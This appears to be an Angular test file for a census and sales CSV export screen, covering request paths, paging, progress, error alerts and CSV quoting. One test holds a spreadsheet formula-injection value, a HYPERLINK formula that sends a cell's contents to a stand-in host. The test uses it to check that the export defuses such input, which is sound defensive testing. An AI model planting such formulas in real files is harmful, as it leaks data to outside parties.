import { TestBed } from '@angular/core/testing';
import { ProjetService } from '../backend/projet.service';
import { Client, Sale } from '../backend/records';
import { ConnectExport } from './export-data/connect-export';
import { requestBed } from '../reports/testing/request-bed';
import { SaleExport } from './export-sale-data/sale-export';
import { columnPositions, connectsCsv, readCsv, salesCsv } from './csv';
import { Session } from '../backend/session';

/**
 * A zero timeout fires after the promise callbacks already queued, so the awaits that follow a
 * flushed answer have run and the next request is out.
 */
const settle = () => new Promise((r) => setTimeout(r, 0));
/**
 * Expected dates are formatted by the machine running the tests, so they hold in whatever locale
 * and time zone it has.
 */
const local = (iso: string) => new Date(iso).toLocaleDateString();

/**
 * Signs in a user with the given role. The current project matters to roles other than Admin,
 * since filters.enter() takes an administrator's projects from the service instead.
 */
function bed(role: string, projet?: { Id: number; Name: string }) {
  const b = requestBed();
  TestBed.inject(Session).user.set({ Id: 1, StructureId: 1, Role: { Name: role } });
  if (projet) TestBed.inject(ProjetService).projet.set(projet);
  return b;
}

/**
 * The StructureId in the filter is that of the user signed in by bed().
 */
const PROGRESS = 'Projets?$expand=User,Groupes/User,Templates&$inlinecount=allpages&$filter=StructureId eq 1 and Status eq true&$orderby=Id desc';

/**
 * The first connect lists question 2 before question 1, has three chosen items for one answer and
 * holds a sale; the second has one answer and no sale. Together they show the column order, the
 * joined items and rows of unequal length.
 */
const connects: Client[] = [
  {
    User: { Name: 'Awa' },
    CreatedDate: '2026-01-10T09:00:00.000Z',
    Reponses: [
      { QuestionId: 2, Question: { Label: 'Langues' }, Response: null, ReponseItems: [{ QuestionItem: { Label: 'Français' } }, { QuestionItem: { Label: 'Anglais' } }, { QuestionItem: { Label: 'Ewondo' } }] },
      { QuestionId: 1, Question: { Label: 'Nom' }, Response: 'Mbarga' },
    ],
    Sales: [{ Category: { Name: 'Savon 250 g' }, Quantity: 2 }],
  },
  { User: { Name: 'Paul' }, CreatedDate: '2026-01-11T09:00:00.000Z', Reponses: [{ QuestionId: 1, Question: { Label: 'Nom' }, Response: 'Eto' }] },
];

describe('census export', () => {
  // The days are set straight on the signals, which bypasses setStartDate and setEndDate and so
  // starts no read.
  function screen(role = 'Admin', projet?: { Id: number; Name: string }) {
    const b = bed(role, projet);
    const page = TestBed.runInInjectionContext(() => new ConnectExport());
    page.filters.startDate.set('2026-01-01');
    page.filters.endDate.set('2026-01-31');
    return { ...b, page };
  }

  // Follows the whole chain for an administrator: projects, then the templates of the first
  // project, then the connects of its first template.
  it('loads projects, templates and the connects of the period, and reads the file back into the table', async () => {
    const { page, sent } = screen();
    page.filters.enter();
    sent().req.flush({ value: [{ Id: 5, Name: 'Savon' }, { Id: 4, Name: 'Huile' }] });
    await settle();
    expect(page.filters.projetId()).toBe(5);
    // A project is chosen but its templates have not arrived, so templateId is still 0 and the
    // days stay locked.
    expect(page.datesDisabled()).toBe(true);
    const templates = sent();
    expect(templates.path).toBe('Projets(5)?$expand=Templates');
    templates.req.flush({ Id: 5, Templates: [{ Id: 8, Name: 'Fiche' }] });
    await settle();
    expect(page.datesDisabled()).toBe(false);
    // The last day, 31 January, goes out as "lt 2026-02-01", which keeps the connects made during
    // that day.
    const read = sent();
    expect(read.method).toBe('GET');
    expect(read.path).toBe(
      "Clients?$filter=TemplateId eq 8 and ProjetId eq 5 and CreatedDate gt datetime'2026-01-01' and CreatedDate lt datetime'2026-02-01'" +
        '&$expand=User,Sales/Category,Reponses/Question,Reponses/ReponseItems/QuestionItem&$orderby=Id&$top=200&$inlinecount=allpages',
    );
    expect(page.table.progress()).toBe(0);
    read.req.flush({ value: connects, 'odata.count': '2' });
    await settle();
    // A page short of full is the last one.
    expect(sent()).toBeUndefined();
    expect(page.table.progress()).toBeUndefined();
    // Six headings stand over a first row of eight cells: the number, author and date, two
    // answers, then an empty cell, the product and the quantity. The second row stops after five,
    // its missing answer to question 2 left as an empty cell.
    expect(page.table.headerRow()).toEqual(['No. ', 'Auteur', 'Date', 'Nom', 'Langues', 'Ventes']);
    expect(page.table.csvData()).toEqual([
      ['1', 'Awa', local(connects[0].CreatedDate!), 'Mbarga', 'Français\nAnglais\nEwondo', '', 'Savon 250 g', '2'],
      ['2', 'Paul', local(connects[1].CreatedDate!), 'Eto', ''],
    ]);
    // The positions come from the widest row, eight cells, and not from the six headings.
    expect(page.columns()).toEqual([0, 1, 2, 3, 4, 5, 6, 7]);
    expect(page.table.csv()).toBe(
      `"No. ";"Auteur";"Date";"Nom";"Langues";"Ventes"\n"1";"Awa";"${local(connects[0].CreatedDate!)}";"Mbarga";"Français\nAnglais\nEwondo";"";"Savon 250 g";"2"\n` +
        `"2";"Paul";"${local(connects[1].CreatedDate!)}";"Eto";""\n`,
    );
  });

  it('empties the table at once on a new load, and stops there without a template', async () => {
    const { page, sent } = screen();
    // Setting both signals directly skips the project and template requests, leaving
    // loadConnects() as the sole source of requests.
    page.templateId.set(8);
    page.filters.projetId.set(5);
    void page.loadConnects();
    sent().req.flush({ value: connects });
    await settle();
    expect(page.table.csvData().length).toBe(2);

    // A changed day calls periodChanged, which clears the table before it asks; the checks below
    // therefore hold without waiting for an answer.
    page.filters.setEndDate('2026-02-28');
    expect(page.table.progress()).toBe(0);
    expect(page.table.headerRow()).toEqual([]);
    expect(page.table.csvData()).toEqual([]);
    // The rows were dropped when this read began, so its failure leaves an empty table and not the
    // earlier two rows.
    sent().req.flush('no', { status: 500, statusText: 'Server Error' });
    await settle();
    expect(page.table.csvData()).toEqual([]);
    expect(page.table.progress()).toBeUndefined();

    page.templateId.set(0);
    void page.loadConnects();
    expect(sent()).toBeUndefined();
  });

  it('shares an answer typed as a formula as text, and the numbers of the file as they are', async () => {
    const { page, sent } = screen();
    page.templateId.set(8);
    page.filters.projetId.set(5);
    void page.loadConnects();
    const typed = '=HYPERLINK("http://x.example/?d="&B2;"Voir")';
    sent().req.flush({
      value: [{ User: { Name: 'Awa' }, CreatedDate: '2026-01-10T09:00:00.000Z', Reponses: [{ QuestionId: 1, Question: { Label: 'Nom' }, Response: typed }, { QuestionId: 2, Question: { Label: 'Écart' }, Response: '-3.86' }], Sales: [{ Category: { Name: 'Savon' }, Quantity: -1 }] }],
    });
    await settle();
    expect(page.table.csv()).toBe(
      `"No. ";"Auteur";"Date";"Nom";"Écart";"Ventes"\n"1";"Awa";"${local('2026-01-10T09:00:00.000Z')}";"'=HYPERLINK(""http://x.example/?d=""&B2;""Voir"")";"-3.86";"";"Savon";"-1"\n`,
    );
    expect(page.table.csvData()[0][3]).toBe(`'${typed}`);
  });

  // The chosen project goes from 0 to 0 here, yet the templates are still asked for: loadProjets()
  // calls projetChanged without comparing, unlike chooseProjet().
  it('asks an administrator without projects in progress for the templates of project 0', async () => {
    const { page, sent } = screen();
    page.filters.enter();
    sent().req.flush({ value: [] });
    await settle();
    expect(page.filters.projets()).toEqual([]);
    expect(sent().path).toBe('Projets(0)?$expand=Templates');
  });

  // With no first template the chosen id stays 0, so chooseTemplate() returns before any read and
  // the days stay locked.
  it('loads no connects for a project without templates', async () => {
    const { page, sent } = screen('Projet Manager', { Id: 7, Name: 'Savon' });
    page.filters.enter();
    expect(page.filters.projets()).toEqual([{ Id: 7, Name: 'Savon' }]);
    sent().req.flush({ Id: 7, Templates: [] });
    await settle();
    expect(sent()).toBeUndefined();
    expect(page.datesDisabled()).toBe(true);
  });

  // The second enter() finds project 7 already chosen and chooseProjet() returns early, so the
  // rows on screen survive.
  it('reloads nothing on a new entry of a manager whose project has not changed', async () => {
    const { page, sent } = screen('Group Manager', { Id: 7, Name: 'Savon' });
    page.filters.enter();
    sent().req.flush({ Id: 7, Templates: [{ Id: 8 }] });
    await settle();
    sent().req.flush({ value: connects });
    await settle();
    page.filters.enter();
    expect(sent()).toBeUndefined();
    expect(page.table.csvData().length).toBe(2);
  });

  // Status 0 is how Angular reports a request that got no answer; the loader must be hidden in
  // that case too.
  it('alerts when the templates cannot be read', async () => {
    const { page, sent, feedback } = screen('Projet Manager', { Id: 7, Name: 'Savon' });
    page.filters.enter();
    sent().req.flush(null, { status: 0, statusText: 'Unknown Error' });
    await settle();
    expect(feedback.hideLoader).toHaveBeenCalled();
    expect(feedback.alertMessage).toHaveBeenCalledWith('Echec !', 'Connexion interrompu!');
  });
});

const sales: Sale[] = [
  { Category: { Name: 'Savon 250 g' }, Quantity: 3, User: { Name: 'Awa' }, CreatedDate: '2026-01-10T09:00:00.000Z' },
  { Category: { Name: 'Huile 1 l' }, Quantity: 1, User: { Name: 'Paul' }, CreatedDate: '2026-01-12T09:00:00.000Z' },
];

describe('sales export', () => {
  // Same set-up as for the census, with the product taking the place of the template.
  function screen(role = 'Admin', projet?: { Id: number; Name: string }) {
    const b = bed(role, projet);
    const page = TestBed.runInInjectionContext(() => new SaleExport());
    page.filters.startDate.set('2026-01-01');
    page.filters.endDate.set('2026-01-31');
    return { ...b, page };
  }

  it('starts an administrator on the first project in progress and lists all its sales', async () => {
    const { page, sent } = screen();
    page.filters.enter();
    expect(sent().path).toBe(PROGRESS);
    // Before the first answer the table is there, empty.
    expect(page.columns()).toBe(0);
  });

  // A project list that comes back empty gives project 0, and its products are asked for all the
  // same.
  it.each([
    [[{ Id: 5 }, { Id: 4 }], 5],
    [[], 0],
  ])('after the project list %j, the products of project %i are read', async (projets, id) => {
    const { page, sent } = screen();
    page.filters.enter();
    sent().req.flush({ value: projets });
    await settle();
    expect(page.filters.projetId()).toBe(id);
    expect(page.productId()).toBe(-1);
    expect(sent().path).toBe(`Products?$expand=Categories&$filter=Statut eq true and ProjetId eq ${id}`);
  });

  // The product id tells the stages apart: -1 until the products are read, 0 for all products,
  // otherwise one product's Id. All sales are filtered by project, a single product's by the
  // product alone.
  it('shows all sales of the new project once its products arrive', async () => {
    const { page, sent } = screen('Projet Manager', { Id: 7, Name: 'Savon' });
    page.filters.enter();
    expect(page.productId()).toBe(-1);
    expect(page.datesDisabled()).toBe(true);
    const products = sent();
    expect(products.path).toBe('Products?$expand=Categories&$filter=Statut eq true and ProjetId eq 7');
    products.req.flush({ value: [{ Id: 2, Name: 'Savon' }] });
    await settle();
    expect(page.productId()).toBe(0);
    const all = sent();
    expect(all.path).toBe("Sales?$expand=Category,User&$filter=Category/Product/ProjetId eq 7 and CreatedDate gt datetime'2026-01-01' and CreatedDate lt datetime'2026-02-01'&$orderby=Id&$top=200&$inlinecount=allpages");
    all.req.flush({ value: sales });
    await settle();
    expect(page.table.headerRow()).toEqual(['No. ', 'Produit', 'Quantité', 'Vendeur', 'Date']);
    expect(page.table.csvData()).toEqual([
      ['1', 'Savon 250 g', '3', 'Awa', local(sales[0].CreatedDate!)],
      ['2', 'Huile 1 l', '1', 'Paul', local(sales[1].CreatedDate!)],
    ]);
    // The headings of the sales file are written without quotes, while those of the census file
    // have them.
    expect(page.table.csv().split('\n')[0]).toBe('No. ;Produit;Quantité;Vendeur;Date');

    page.chooseProduct(2);
    const one = sent();
    expect(one.path).toBe("Sales?$expand=Category,User&$filter=Category/Product/Id eq 2 and CreatedDate gt datetime'2026-01-01' and CreatedDate lt datetime'2026-02-01'&$orderby=Id&$top=200&$inlinecount=allpages");
    // The table shows the last result until the new one arrives.
    expect(page.table.csvData().length).toBe(2);
    // An empty answer still replaces the old rows, and the file keeps its heading line.
    one.req.flush({ value: [] });
    await settle();
    expect(page.table.headerRow()).toEqual(['No. ', 'Produit', 'Quantité', 'Vendeur', 'Date']);
    expect(page.table.csvData()).toEqual([]);
    expect(page.table.csv()).toBe('No. ;Produit;Quantité;Vendeur;Date\n');
  });

  it('keeps the dates disabled when the products cannot be read', async () => {
    const { page, sent, feedback } = screen('Group Manager', { Id: 7, Name: 'Savon' });
    page.filters.enter();
    sent().req.flush('no', { status: 500, statusText: 'Server Error' });
    await settle();
    expect(feedback.alertMessage).toHaveBeenCalledWith('Echec !', 'Erreur du service (500) !');
    expect(page.productId()).toBe(-1);
    expect(page.datesDisabled()).toBe(true);
    // The new day is taken, but with the product still at -1 it must not start a read of sales.
    page.filters.setEndDate('2026-02-01');
    expect(sent()).toBeUndefined();
  });
});

// The generated Ids run 10, 13, 16 and so on while the dates jump among four days, so a read paged
// by date would be caught. Names hold double quotes, which puts the escaping of the file to the
// test.
describe('long exports, a page at a time', () => {
  /** Connects with Ids out of step with their dates, answers in any order, and sales now and then. */
  const many = (n: number): Client[] =>
    Array.from({ length: n }, (_, i) => ({
      Id: 10 + 3 * i,
      User: { Name: `Recenseur ${i % 7}` },
      CreatedDate: new Date(Date.UTC(2026, 0, 1 + (i * 7) % 28, 8, i % 60)).toISOString(),
      Reponses: [
        { QuestionId: 2, Question: { Label: 'Langues' }, Response: null, ReponseItems: i % 3 ? [{ QuestionItem: { Label: 'Français' } }, { QuestionItem: { Label: 'Anglais' } }] : [] },
        { QuestionId: 1, Question: { Label: 'Nom' }, Response: `Nom "${i}"` },
      ],
      Sales: i % 4 ? [] : [{ Category: { Name: 'Savon 250 g' }, Quantity: 1 + (i % 5) }],
    }));
  const base = "Clients?$filter=TemplateId eq 8 and ProjetId eq 5 and CreatedDate gt datetime'2026-01-01' and CreatedDate lt datetime'2026-02-01'";
  const expand = '&$expand=User,Sales/Category,Reponses/Question,Reponses/ReponseItems/QuestionItem';

  // Project and template are set directly, so the first request a test sees is the first page of
  // connects.
  function census() {
    const b = bed('Admin');
    const page = TestBed.runInInjectionContext(() => new ConnectExport());
    page.filters.startDate.set('2026-01-01');
    page.filters.endDate.set('2026-01-31');
    page.filters.projetId.set(5);
    page.templateId.set(8);
    return { ...b, page };
  }

  // With 450 connects the pages hold 200, 200 and 50. The last Ids of the full pages are 607 and
  // 1207, and each next page asks for what lies above them.
  it('asks page after page from the last Id read, shows the share read, and gives the file of one read', async () => {
    const { page, sent } = census();
    const all = many(450);
    void page.loadConnects();
    const asked: string[] = [];
    const shares: (number | undefined)[] = [];
    for (const [from, to] of [[0, 200], [200, 400], [400, 450]]) {
      const req = sent();
      asked.push(req.path);
      // The total comes with the first page alone, since the later requests do not ask for a
      // count; the progress has to remember it.
      req.req.flush({ value: all.slice(from, to), ...(from === 0 ? { 'odata.count': '450' } : {}) });
      await settle();
      shares.push(page.table.progress());
      // Nothing is shown before the last page.
      if (to < 450) expect(page.table.csvData()).toEqual([]);
    }
    expect(sent()).toBeUndefined();
    expect(asked).toEqual([
      `${base}${expand}&$orderby=Id&$top=200&$inlinecount=allpages`,
      `${base} and Id gt ${all[199].Id}${expand}&$orderby=Id&$top=200`,
      `${base} and Id gt ${all[399].Id}${expand}&$orderby=Id&$top=200`,
    ]);
    // The share is 200 of 450, then 400 of 450, and undefined once the short page ends the read.
    expect(shares).toEqual([200 / 450, 400 / 450, undefined]);

    // Pages must join without a seam: the rows, their numbers up to 450 and the widest row equal
    // those of one read of all records.
    const oneRead = connectsCsv(all);
    expect(page.table.csv()).toBe(oneRead);
    expect(page.table.headerRow()).toEqual(readCsv(oneRead).headerRow);
    expect(page.table.csvData()).toEqual(readCsv(oneRead).csvData);
    expect(page.table.csvData()[449][0]).toBe('450');
    expect(page.columns()).toEqual(columnPositions(readCsv(oneRead).csvData));
  });

  // The older read has a second page pending when the end day changes.
  it('ends a read when another begins: the older one asks no more and shows nothing', async () => {
    const { page, sent } = census();
    void page.loadConnects();
    sent().req.flush({ value: many(200), 'odata.count': '900' });
    await settle();
    const second = sent();
    expect(second.path).toContain(' and Id gt ');
    page.filters.setEndDate('2026-01-15');
    const fresh = sent();
    expect(fresh.path).toContain("CreatedDate lt datetime'2026-01-16'");
    // The older answer comes first and is a full page, which would normally lead to a third
    // request; none may follow, and its 200 rows must not reach the table.
    second.req.flush({ value: many(200), 'odata.count': '900' });
    fresh.req.flush({ value: many(1), 'odata.count': '1' });
    await settle();
    expect(sent()).toBeUndefined();
    expect(page.table.csvData()).toHaveLength(1);
    expect(page.table.progress()).toBeUndefined();
  });

  // A sales read leaves the old rows up while it runs, unlike the census, so a failure halfway
  // must leave both the table and the file as they were.
  it('keeps the sales shown when a later page fails, and alerts', async () => {
    const b = bed('Projet Manager', { Id: 7, Name: 'Savon' });
    const page = TestBed.runInInjectionContext(() => new SaleExport());
    page.filters.startDate.set('2026-01-01');
    page.filters.endDate.set('2026-01-31');
    page.filters.enter();
    b.sent().req.flush({ value: [{ Id: 2, Name: 'Savon' }] });
    await settle();
    b.sent().req.flush({ value: sales });
    await settle();
    expect(page.table.csvData()).toHaveLength(2);

    page.chooseProduct(2);
    // Exactly 200 records make a full page, which is what leads to the second request that fails
    // below.
    const full = Array.from({ length: 200 }, (_, i) => ({ ...sales[0], Id: i + 1 }));
    // The count is a number here and a string in the other tests; both forms have to give a share.
    b.sent().req.flush({ value: full, 'odata.count': 300 });
    await settle();
    expect(page.table.progress()).toBe(200 / 300);
    b.sent().req.flush('no', { status: 503, statusText: 'Service Unavailable' });
    await settle();
    expect(b.feedback.alertMessage).toHaveBeenCalledWith('Echec !', 'Connexion interrompu!');
    expect(page.table.progress()).toBeUndefined();
    expect(page.table.csvData()).toHaveLength(2);
    expect(page.table.csv()).toBe(salesCsv(sales));
  });
});
